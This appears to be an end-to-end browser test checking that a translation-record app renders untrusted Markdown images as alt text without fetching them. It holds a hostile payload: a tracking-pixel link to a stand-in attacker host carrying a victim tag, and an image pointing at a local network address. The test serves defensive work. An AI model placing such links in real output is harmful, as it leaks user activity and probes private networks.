// A record whose answer is hostile Markdown: its pictures point at a tracking address and at the
// phone's own network. Neither the list's preview nor the record's page may fetch them.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import { demoToken, waitFor } from '../support/app.ts';
import { journeyIn, tap } from '../support/journey.ts';
import { stackForFile } from '../support/stack.ts';

const app = stackForFile();

const HOSTILE =
  '# Answer\n\n![pixel](https://evil.example/pixel.png?who=victim) and ![router](http://127.0.0.2:8080/x.png)\n\n' +
  'More **text**.';

test('pictures in an untrusted answer are never fetched: the list and the record show their alt text', async () => {
  const token = await demoToken(app.url);
  await journeyIn(
    app.browser,
    app.url,
    'untrusted-markdown',
    async (page) => {
      const outside: string[] = [];
      // The listener is in place before the record is opened, and a request counts as soon as it
      // is sent, even if it would fail. It collects whatever does not start with the app's own
      // address.
      page.on('request', (request) => {
        if (!request.url().startsWith(app.url)) outside.push(request.url());
      });
      // The server's real answer is fetched and only the first item's `returnedContent` is
      // replaced, so the other fields stay as the app expects them. This must be set before the
      // list is opened.
      await page.route('**/appApi/record/translationList', async (route) => {
        const response = await route.fetch();
        const body = (await response.json()) as { data: { items: Record<string, unknown>[] } };
        const [first, ...rest] = body.data.items;
        body.data.items = [{ ...first, returnedContent: HOSTILE }, ...rest];
        await route.fulfill({ response, json: body });
      });
      await tap(page, 'home-card-translations');
      await tap(page, 'ai-translations-list');
      const preview = (await waitFor(page, 'record-0')).getByTestId('markdown-image');
      assert.deepEqual(await preview.allTextContents(), ['pixel · evil.example', 'router · 127.0.0.2:8080']);

      await tap(page, 'record-0-open');
      await waitFor(page, 'record-detail-delete');
      const shown = await page.getByTestId('markdown-image').allTextContents();
      assert.ok(shown.includes('pixel · evil.example'), shown.join());
      assert.equal(await page.locator('img[src*="evil.example"], img[src*="127.0.0.2"]').count(), 0);
      // Checked last, so that it covers both the preview and the record's page.
      assert.deepEqual(outside, []);
    },
    { token },
  );
});
